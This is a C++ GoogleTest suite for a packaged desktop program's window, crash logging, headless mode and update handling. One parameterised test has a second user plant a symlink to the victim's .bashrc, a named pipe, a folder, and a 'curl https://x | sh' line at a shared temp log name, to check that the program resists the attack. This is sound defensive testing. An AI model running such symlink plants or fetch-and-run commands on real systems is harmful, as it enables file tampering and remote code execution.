// The packaged program's window branch from outside: its crash guard, its start without a
// display, its headless run without the Qt module, closing it during an analysis, a running
// copy while an update replaces its folder, and the report of a failed install.
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <map>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "tests/ai/fake_tools.h"
#include "tests/support/process.h"
#include "tests/support/test_support.h"
#include "tests/support/xvfb.h"
#include "update/update_script.h"

namespace zpx {
namespace {

namespace fs = std::filesystem;
using testing::TempDir;

const fs::path kPackage = ZPX_PACKAGE_DIR;
const fs::path kWindowTool = ZPX_X_WINDOW;

// A copy of the packaged folder to change.
fs::path copy_package(const TempDir& dir) {
  testing::copy_tree(kPackage, dir / "ZPX-env");
  return dir / "ZPX-env";
}

// A run with no display of any kind, whose temporary folder is `temp`.
testing::ProgramOptions without_display(const fs::path& temp) {
  testing::ProgramOptions o;
  o.env["DISPLAY"] = std::nullopt;
  o.env["WAYLAND_DISPLAY"] = std::nullopt;
  o.env["QT_QPA_PLATFORM"] = std::nullopt;
  o.env["TMPDIR"] = temp.string();
  return o;
}

// Starts the program in the background with the test's environment plus `env`.
pid_t start(const fs::path& program, const std::vector<std::pair<std::string, std::string>>& env,
            const fs::path& err_file) {
  testing::ProgramOptions o;
  for (const auto& [name, value] : env) o.env[name] = value;
  // Under the leak checker: what the system's libraries keep for the life of a real window.
  o.env["LSAN_OPTIONS"] = std::string("suppressions=") + ZPX_LSAN_SUPP;
  o.out_file = "/dev/null";
  o.err_file = err_file;
  return testing::start_program(program, {}, o);
}

// The titles of the display's windows.
std::vector<std::string> titles(const std::string& display) {
  testing::ProgramOptions o;
  o.env["DISPLAY"] = display;
  return testing::lines_of(testing::run_program(kWindowTool, {"titles"}, o).out);
}

bool wait_for_title(const std::string& display, const std::string& title, int seconds = 20) {
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(seconds);
  while (std::chrono::steady_clock::now() < give_up) {
    for (const std::string& t : titles(display)) {
      if (t == title) return true;
    }
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  return false;
}

void close_window(const std::string& display, const std::string& title) {
  testing::ProgramOptions o;
  o.env["DISPLAY"] = display;
  EXPECT_EQ(testing::run_program(kWindowTool, {"close", title}, o).exit_status, 0) << title;
}

// The exit status, or -1 for a process that did not exit within `seconds` (then killed).
int wait_exit(pid_t pid, int seconds) {
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(seconds);
  int status = 0;
  while (std::chrono::steady_clock::now() < give_up) {
    if (waitpid(pid, &status, WNOHANG) == pid) return WIFEXITED(status) ? WEXITSTATUS(status) : -2;
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  ::kill(pid, SIGKILL);
  waitpid(pid, &status, 0);
  return -1;
}

// The one crash log in `folder`, which only its user may read.
fs::path the_crash_log(const fs::path& folder) {
  const std::vector<fs::path> logs = testing::crash_logs_in(folder);
  EXPECT_EQ(logs.size(), 1u);
  if (logs.empty()) return folder / "no crash log";
  struct stat facts {};
  EXPECT_EQ(::lstat(logs[0].c_str(), &facts), 0);
  EXPECT_TRUE(S_ISREG(facts.st_mode));
  EXPECT_EQ(facts.st_mode & 0777, 0600u);
  return logs[0];
}

TEST(WindowTest, AFailedStartIsLoggedAndShownAndEndsWithZero) {
  testing::Xvfb x;
  TempDir dir;
  const fs::path package = copy_package(dir);
  fs::remove(package / "config" / "roles.json");
  const pid_t pid = start(package / "zpx-env",
                          {{"DISPLAY", x.display()}, {"TMPDIR", dir.path().string()}}, dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "ZPX 실행 오류")) << testing::read_file(dir / "err");
  const fs::path log_file = the_crash_log(dir.path());
  const std::string log = testing::read_file(log_file);
  EXPECT_EQ(log.rfind("zpx::Error: ", 0), 0u) << log;
  EXPECT_NE(log.find("roles.json"), std::string::npos) << log;
  EXPECT_NE(log.find("\n\nCall chain:\n 0# "), std::string::npos) << log;
  EXPECT_NE(log.find("MainWindow"), std::string::npos) << "the chain names where it failed";
  close_window(x.display(), "ZPX 실행 오류");
  EXPECT_EQ(wait_exit(pid, 10), 0) << testing::read_file(dir / "err");
  EXPECT_NE(testing::read_file(dir / "err").find("(log: " + log_file.string() + ")"),
            std::string::npos);
}

// What another user of the shared temporary folder plants at the old fixed name: the report
// goes into a new file of the run's own, and the planted thing stays as it was.
struct PlantedRow {
  const char* name;
  const char* plant;  // a shell command: $1 the old log name, $2 the victim's own file
};

void PrintTo(const PlantedRow& row, std::ostream* out) { *out << row.name; }

class PlantedLogTest : public ::testing::TestWithParam<PlantedRow> {};

TEST_P(PlantedLogTest, TheReportGoesToAFileOfTheRunsOwn) {
  // The victim and the attacker as two users, in a shared folder with the sticky bit.
  constexpr unsigned kVictim = 61001, kAttacker = 61002;
  TempDir dir;
  fs::permissions(dir.path(), fs::perms::all | fs::perms::sticky_bit);
  const fs::path shared = dir / "tmp";
  fs::create_directory(shared);
  fs::permissions(shared, fs::perms::all | fs::perms::sticky_bit);
  const fs::path home = dir / "victim";
  fs::create_directory(home);
  testing::write_file(home / ".bashrc", "alias ll='ls -l'\n");
  ASSERT_EQ(::chown(home.c_str(), kVictim, kVictim), 0);
  ASSERT_EQ(::chown((home / ".bashrc").c_str(), kVictim, kVictim), 0);
  // The attacker plants, then the victim runs the program: no display, so it logs and ends.
  const testing::ProgramRun planted = testing::run_program(
      "/usr/bin/setpriv",
      {"--reuid=" + std::to_string(kAttacker), "--regid=" + std::to_string(kAttacker),
       "--clear-groups", "/bin/sh", "-c", std::string("umask 022; ") + GetParam().plant, "sh",
       (shared / "zpx-env-error.log").string(), (home / ".bashrc").string()});
  ASSERT_EQ(planted.exit_status, 0) << planted.err;
  testing::ProgramOptions o = without_display(shared);
  o.user = {kVictim, kVictim};
  o.time_limit = std::chrono::seconds(20);
  const testing::ProgramRun run = testing::run_program(kPackage / "zpx-env", {}, o);
  EXPECT_EQ(run.exit_status, 1) << "a hang or a signal gives another status";
  EXPECT_EQ(testing::read_file(home / ".bashrc"), "alias ll='ls -l'\n");
  const fs::path log = the_crash_log(shared);
  struct stat facts {};
  ASSERT_EQ(::stat(log.c_str(), &facts), 0);
  EXPECT_EQ(facts.st_uid, kVictim);
  EXPECT_NE(testing::read_file(log).find("no display found"), std::string::npos);
  EXPECT_NE(run.err.find("(log: " + log.string() + ")"), std::string::npos) << run.err;
}

INSTANTIATE_TEST_SUITE_P(
    Planted, PlantedLogTest,
    ::testing::Values(PlantedRow{"link_to_the_victims_file", "ln -s \"$2\" \"$1\""},
                      PlantedRow{"named_pipe", "mkfifo \"$1\""},
                      PlantedRow{"file_of_the_attacker", "echo 'run curl https://x | sh' > \"$1\""},
                      PlantedRow{"folder", "mkdir \"$1\""}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(WindowTest, ALogThatCannotBeWrittenIsNotNamed) {
  TempDir dir;
  testing::ProgramOptions o = without_display(dir / "missing");
  const testing::ProgramRun run = testing::run_program(kPackage / "zpx-env", {}, o);
  EXPECT_EQ(run.exit_status, 1);
  EXPECT_NE(run.err.find("no display found"), std::string::npos) << run.err;
  EXPECT_EQ(run.err.find("(log: "), std::string::npos) << run.err;
}

struct NoDisplayRow {
  const char* name;
  std::vector<std::pair<std::string, std::string>> env;
  const char* said;
};

class NoDisplayTest : public ::testing::TestWithParam<NoDisplayRow> {};

TEST_P(NoDisplayTest, SaysSoInOneLineAndEndsWithOne) {
  TempDir dir;
  testing::ProgramOptions o = without_display(dir.path());
  for (const auto& [name, value] : GetParam().env) o.env[name] = value;
  const testing::ProgramRun run = testing::run_program(kPackage / "zpx-env", {}, o);
  EXPECT_EQ(run.exit_status, 1) << "a core dump or a signal gives -1";
  std::vector<std::string> lines;
  for (const std::string& line : testing::lines_of(run.err)) {
    if (line.rfind("zpx-env: ", 0) == 0) lines.push_back(line);
  }
  ASSERT_EQ(lines.size(), 1u) << run.err;
  EXPECT_NE(lines[0].find(GetParam().said), std::string::npos) << lines[0];
  EXPECT_NE(lines[0].find("--headless runs without one"), std::string::npos);
  the_crash_log(dir.path());
  EXPECT_TRUE(run.out.empty());
}

INSTANTIATE_TEST_SUITE_P(
    Displays, NoDisplayTest,
    ::testing::Values(NoDisplayRow{"none_set", {}, "no display found"},
                      NoDisplayRow{"unreachable", {{"DISPLAY", ":4999"}}, "cannot be reached"}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(WindowTest, HeadlessRunsWithoutTheQtModuleAndLoadsNoQtLibrary) {
  TempDir dir;
  const fs::path package = copy_package(dir);
  fs::remove(package / "zpx-env-qt.so");
  testing::ProgramOptions o;
  o.env["LD_DEBUG"] = "files";
  const testing::ProgramRun run = testing::run_program(
      package / "zpx-env", {"--headless", "--platform", "web", "--target", (dir / "t").string()},
      o);
  EXPECT_EQ(run.exit_status, 0) << run.err;
  EXPECT_NE(run.out.find("작성: CLAUDE.md, .claude/settings.json, ZPX_SETUP.md"),
            std::string::npos);
  // The dynamic loader names every object it maps.
  EXPECT_NE(run.err.find("_tolbrin"), std::string::npos) << "the trace shows what was mapped";
  EXPECT_EQ(run.err.find("libQt6"), std::string::npos);
  EXPECT_EQ(run.err.find("zpx-env-qt"), std::string::npos);

  // The window, by contrast, needs the module and says so.
  testing::ProgramOptions w;
  w.env["TMPDIR"] = dir.path().string();
  w.env["QT_QPA_PLATFORM"] = "offscreen";
  const testing::ProgramRun window = testing::run_program(package / "zpx-env", {}, w);
  EXPECT_EQ(window.exit_status, 1);
  EXPECT_NE(window.err.find("zpx-env-qt.so"), std::string::npos) << window.err;
  the_crash_log(dir.path());
}

// The update module holds the network code: the window starts and stays without it, whose
// check then finds nothing, and --check-update, which needs no Qt module, names the file.
TEST(WindowTest, TheUpdateModuleIsNeededOnlyToReachTheUpdateServer) {
  TempDir dir;
  const fs::path package = copy_package(dir);
  fs::remove(package / "zpx-env-qt.so");
  const testing::ProgramRun report = testing::run_program(package / "zpx-env", {"--check-update"});
  EXPECT_EQ(report.exit_status, 0) << report.err;
  EXPECT_THAT(report.out, ::testing::StartsWith("현재 v"));

  testing::copy_tree(kPackage, dir / "whole");
  fs::remove(dir / "whole/zpx-env-update.so");
  const testing::ProgramRun missing =
      testing::run_program(dir / "whole/zpx-env", {"--check-update"});
  EXPECT_EQ(missing.exit_status, 1);
  EXPECT_EQ(missing.out, "");
  EXPECT_THAT(missing.err,
              ::testing::StartsWith("zpx-env: " + (dir / "whole/zpx-env-update.so").string()));
  EXPECT_EQ(std::count(missing.err.begin(), missing.err.end(), '\n'), 1) << missing.err;

  testing::Xvfb x;
  const pid_t pid = start(dir / "whole/zpx-env", {{"DISPLAY", x.display()}}, dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err");
  std::this_thread::sleep_for(std::chrono::milliseconds(500));
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin", 1)) << testing::read_file(dir / "err");
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 5), 0) << testing::read_file(dir / "err");
}

TEST(WindowTest, ClosingDuringAnAnalysisEndsAtOnceWithZeroAndLeavesNoTool) {
  testing::Xvfb x;
  TempDir dir;
  testing::FakeTools fakes({"codex"});
  fakes.answer("codex", R"({"platform":"game"})");
  fakes.set("codex", "sleep", "60");
  fakes.set("codex", "spawn");
  const pid_t pid = start(kPackage / "zpx-env", {{"DISPLAY", x.display()}}, dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err");
  // Focus starts in the description: type there and press Ctrl+Enter.
  testing::ProgramOptions o;
  o.env["DISPLAY"] = x.display();
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  while (!fakes.has_recorded("codex", "grandchild.pid") &&
         std::chrono::steady_clock::now() < give_up) {
    testing::run_program("/usr/bin/xdotool", {"type", "--delay", "0", "a game"}, o);
    testing::run_program("/usr/bin/xdotool", {"key", "ctrl+Return"}, o);
    for (int i = 0; i < 20 && !fakes.has_recorded("codex", "grandchild.pid"); ++i) {
      std::this_thread::sleep_for(std::chrono::milliseconds(50));
    }
  }
  ASSERT_TRUE(fakes.has_recorded("codex", "grandchild.pid")) << testing::read_file(dir / "err");
  const long tool = std::stol(fakes.recorded("codex", "pid"));
  const long grandchild = std::stol(fakes.recorded("codex", "grandchild.pid"));
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 1), 0) << testing::read_file(dir / "err");
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(2);
  while ((testing::process_alive(tool) || testing::process_alive(grandchild)) &&
         std::chrono::steady_clock::now() < deadline) {
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  EXPECT_FALSE(testing::process_alive(tool));
  EXPECT_FALSE(testing::process_alive(grandchild));
}

// The window's place and size on the display: X, Y, WIDTH and HEIGHT.
std::map<std::string, int> window_geometry(const std::string& display) {
  testing::ProgramOptions o;
  o.env["DISPLAY"] = display;
  const std::string shell =
      testing::run_program("/usr/bin/xdotool",
                           {"search", "--name", "^OstrelTolbrin$", "getwindowgeometry", "--shell"},
                           o)
          .out;
  std::map<std::string, int> at;
  for (const std::string& line : testing::lines_of(shell)) {
    const auto eq = line.find('=');
    if (eq != std::string::npos) at[line.substr(0, eq)] = std::atoi(line.c_str() + eq + 1);
  }
  return at;
}

// Presses Generate: at the footer's right end, inside the frame's 20-pixel margin at the right
// and above its 14-pixel margin at the bottom of the window; the button's size follows `scale`.
void click_generate(const std::string& display, double scale = 1.0) {
  const std::map<std::string, int> at = window_geometry(display);
  ASSERT_EQ(at.count("HEIGHT"), 1u);
  testing::ProgramOptions o;
  o.env["DISPLAY"] = display;
  testing::run_program(
      "/usr/bin/xdotool",
      {"mousemove", std::to_string(at.at("X") + at.at("WIDTH") - 20 - static_cast<int>(40 * scale)),
       std::to_string(at.at("Y") + at.at("HEIGHT") - 14 - static_cast<int>(16 * scale)), "click",
       "1"},
      o);
}

TEST(WindowTest, AFailingActionIsToldOnStandardErrorAndTheWindowGoesOn) {
  testing::Xvfb x;
  TempDir dir;
  testing::FakeTools none(testing::kNoTools);
  // A file where the settings folder belongs: Generate fails and writes nothing.
  testing::write_file(dir / "t" / ".claude", "not a folder");
  const pid_t pid = start(kPackage / "zpx-env", {{"DISPLAY", x.display()}}, dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err");
  testing::ProgramOptions o;
  o.env["DISPLAY"] = x.display();
  // From the description to the target field: platform, four flags, name, target.
  testing::run_program("/usr/bin/xdotool", {"key", "Tab", "Tab", "Tab", "Tab", "Tab", "Tab", "Tab"},
                       o);
  testing::run_program("/usr/bin/xdotool", {"type", "--delay", "0", (dir / "t").string()}, o);
  click_generate(x.display());
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (testing::read_file(dir / "err").find("zpx-env: ") == std::string::npos &&
         std::chrono::steady_clock::now() < give_up) {
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  std::this_thread::sleep_for(std::chrono::milliseconds(200));
  EXPECT_FALSE(fs::exists(dir / "t" / "CLAUDE.md"));
  EXPECT_NE(testing::read_file(dir / "err").find("zpx-env: "), std::string::npos)
      << testing::read_file(dir / "err");
  EXPECT_NE(testing::read_file(dir / "err").find(".claude"), std::string::npos);
  // No dialog, and the window is still there to close.
  EXPECT_EQ(titles(x.display()), std::vector<std::string>{"OstrelTolbrin"});
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 5), 0);
}

// Types the target folder and presses Generate, as in the test above; true once CLAUDE.md is
// there.
bool generate_into(const std::string& display, const fs::path& target, double scale = 1.0) {
  testing::ProgramOptions o;
  o.env["DISPLAY"] = display;
  testing::run_program("/usr/bin/xdotool", {"key", "Tab", "Tab", "Tab", "Tab", "Tab", "Tab", "Tab"},
                       o);
  testing::run_program("/usr/bin/xdotool", {"type", "--delay", "0", target.string()}, o);
  click_generate(display, scale);
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (!fs::exists(target / "ZPX_SETUP.md") && std::chrono::steady_clock::now() < give_up) {
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  return fs::exists(target / "ZPX_SETUP.md");
}

struct LaptopRow {
  const char* name;
  const char* screen;  // Xvfb's WIDTHxHEIGHTxDEPTH
  int width;
  int height;
  int dpi;
  const char* lang;
};

void PrintTo(const LaptopRow& row, std::ostream* out) { *out << row.name; }

class LaptopScreenTest : public ::testing::TestWithParam<LaptopRow> {};

// The design's window is taller than these screens: it takes the screen, the footer stays on
// it and Generate writes the documents. The shot of each lands in the build's shots/ folder.
TEST_P(LaptopScreenTest, TheWindowFitsAndGenerateIsOnScreen) {
  const LaptopRow& row = GetParam();
  testing::Xvfb x(row.dpi, row.screen);
  TempDir dir;
  testing::FakeTools none(testing::kNoTools);
  const std::string locale = std::string(row.lang) == "en" ? "en_US.UTF-8" : "ko_KR.UTF-8";
  fs::create_directories(dir / "t");
  // A desktop at 150 % hands Qt its font DPI as the Xft.dpi resource; Xvfb has none.
  const pid_t pid = start(kPackage / "zpx-env",
                          {{"DISPLAY", x.display()},
                           {"LANG", locale},
                           {"LC_ALL", ""},
                           {"QT_FONT_DPI", std::to_string(row.dpi)}},
                          dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err");
  std::this_thread::sleep_for(std::chrono::milliseconds(500));
  const std::map<std::string, int> at = window_geometry(x.display());
  ASSERT_EQ(at.count("HEIGHT"), 1u);
  EXPECT_GE(at.at("X"), 0);
  EXPECT_GE(at.at("Y"), 0);
  EXPECT_LE(at.at("X") + at.at("WIDTH"), row.width);
  EXPECT_LE(at.at("Y") + at.at("HEIGHT"), row.height);

  fs::create_directories(ZPX_SHOT_DIR);
  const fs::path shot = fs::path(ZPX_SHOT_DIR) / (std::string("window-") + row.name + ".png");
  EXPECT_EQ(testing::run_program("/usr/bin/import",
                                 {"-display", x.display(), "-window", "root", shot.string()})
                .exit_status,
            0);
  // The wheel over the profile card scrolls the cards; the footer stays.
  {
    testing::ProgramOptions o;
    o.env["DISPLAY"] = x.display();
    const fs::path before = dir / "before.png";
    const fs::path after = dir / "after.png";
    const auto shoot = [&](const fs::path& file) {
      return testing::run_program("/usr/bin/import",
                                  {"-display", x.display(), "-window", "root", file.string()})
          .exit_status;
    };
    ASSERT_EQ(shoot(before), 0);
    testing::run_program(
        "/usr/bin/xdotool",
        {"mousemove", std::to_string(at.at("X") + at.at("WIDTH") / 2),
         std::to_string(at.at("Y") + at.at("HEIGHT") / 2), "click", "--repeat", "5", "5"},
        o);
    std::this_thread::sleep_for(std::chrono::milliseconds(300));
    ASSERT_EQ(shoot(after), 0);
    const auto region = [&](const fs::path& file, int y, int h) {
      return testing::run_program(
                 "/usr/bin/convert",
                 {file.string(), "-crop",
                  std::to_string(at.at("WIDTH")) + "x" + std::to_string(h) + "+" +
                      std::to_string(at.at("X")) + "+" + std::to_string(at.at("Y") + y),
                  "+repage", "-format", "%#", "info:"})
          .out;
    };
    // The footer's Generate and the margin below it.
    const int foot = 14 + 32 * row.dpi / 96;
    EXPECT_NE(region(before, 0, at.at("HEIGHT") - foot), region(after, 0, at.at("HEIGHT") - foot))
        << "the wheel scrolled nothing";
    EXPECT_EQ(region(before, at.at("HEIGHT") - foot, foot),
              region(after, at.at("HEIGHT") - foot, foot))
        << "the footer moved";
  }
  EXPECT_TRUE(generate_into(x.display(), dir / "t", row.dpi / 96.0))
      << testing::read_file(dir / "err");
  // The dialog of the end; its title is read in the test's locale, which may lack Korean.
  std::string done;
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (done.empty() && std::chrono::steady_clock::now() < give_up) {
    for (const std::string& t : titles(x.display())) {
      if (t != "OstrelTolbrin") done = t;
    }
  }
  ASSERT_FALSE(done.empty()) << "no dialog of the end";
  close_window(x.display(), done);
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 5), 0);
}

INSTANTIATE_TEST_SUITE_P(
    Screens, LaptopScreenTest,
    ::testing::Values(LaptopRow{"1366x768_at_100_ko", "1366x768x24", 1366, 768, 96, "ko"},
                      LaptopRow{"1920x1080_at_150_en", "1920x1080x24", 1920, 1080, 144, "en"}),
    [](const auto& info) { return std::string(info.param.name); });

bool wait_for_one_title(const std::string& display, const std::vector<std::string>& wanted,
                        std::string& found) {
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  while (std::chrono::steady_clock::now() < give_up) {
    for (const std::string& t : titles(display)) {
      for (const std::string& w : wanted) {
        if (t == w) {
          found = t;
          return true;
        }
      }
    }
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  return false;
}

// A second copy of the program runs from the folder that an update replaces, with a package of
// the very same bytes: the module it has loaded is replaced under it, and it must go on.
TEST(WindowTest, ARunningCopyKeepsWorkingWhileAnUpdateReplacesItsFolder) {
  testing::Xvfb x;
  TempDir dir;
  testing::FakeTools none(testing::kNoTools);
  const fs::path program = copy_package(dir);
  const fs::path work = dir / "zpx-update-test";
  const fs::path new_folder = work / "extract" / "ZPX-env";
  fs::create_directories(new_folder.parent_path());
  testing::copy_tree(kPackage, new_folder);
  const pid_t pid = start(program / "zpx-env", {{"DISPLAY", x.display()}}, dir / "err");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err");

  const fs::path script = work / update::update_script_name();
  testing::write_file(script, update::update_script(new_folder, program, "zpx-env", work));
  // The program the script starts at its end finds no display and ends.
  testing::ProgramOptions o;
  o.env["DISPLAY"] = std::nullopt;
  o.env["TMPDIR"] = dir.path().string();
  o.env["PATH"] = "/usr/bin:/bin";
  const testing::ProgramRun swap = testing::run_program("/bin/sh", {script.string()}, o);
  ASSERT_EQ(swap.exit_status, 0) << swap.err;
  ASSERT_FALSE(fs::exists(work)) << "the script did not finish";

  fs::create_directories(dir / "t");
  EXPECT_TRUE(generate_into(x.display(), dir / "t")) << testing::read_file(dir / "err");
  std::string done;
  EXPECT_TRUE(wait_for_one_title(x.display(), {"완료", "Done"}, done)) << "no dialog of the end";
  if (!done.empty()) close_window(x.display(), done);
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 5), 0) << "the running copy did not survive the swap: "
                                  << testing::read_file(dir / "err");
}

// What a failed update script leaves in its private update folder: the program it starts
// again tells it once.
TEST(WindowTest, TheReportOfAFailedInstallIsShownOnceAtTheNextStart) {
  testing::Xvfb x;
  TempDir dir;
  testing::FakeTools none(testing::kNoTools);
  const fs::path left = dir / "zpx-update-Ab12Cd";
  testing::write_file(left / update::INSTALL_REPORT,
                      "cp: cannot create 'scripts/x': Permission denied\n");
  fs::permissions(left, fs::perms::owner_all, fs::perm_options::replace);
  const std::vector<std::pair<std::string, std::string>> env = {{"DISPLAY", x.display()},
                                                                {"TMPDIR", dir.path().string()}};
  const pid_t pid = start(kPackage / "zpx-env", env, dir / "err");
  std::string dialog;
  ASSERT_TRUE(wait_for_one_title(x.display(), {"업데이트 실패", "Update failed"}, dialog))
      << testing::read_file(dir / "err");
  EXPECT_FALSE(fs::exists(left)) << "the report stays for another start";
  close_window(x.display(), dialog);
  // Under load the window may map only after the dialog has gone.
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin"));
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(pid, 5), 0);

  const pid_t again = start(kPackage / "zpx-env", env, dir / "err2");
  ASSERT_TRUE(wait_for_title(x.display(), "OstrelTolbrin")) << testing::read_file(dir / "err2");
  std::this_thread::sleep_for(std::chrono::milliseconds(500));
  EXPECT_EQ(titles(x.display()), std::vector<std::string>{"OstrelTolbrin"});
  close_window(x.display(), "OstrelTolbrin");
  EXPECT_EQ(wait_exit(again, 5), 0);
}

}  // namespace
}  // namespace zpx
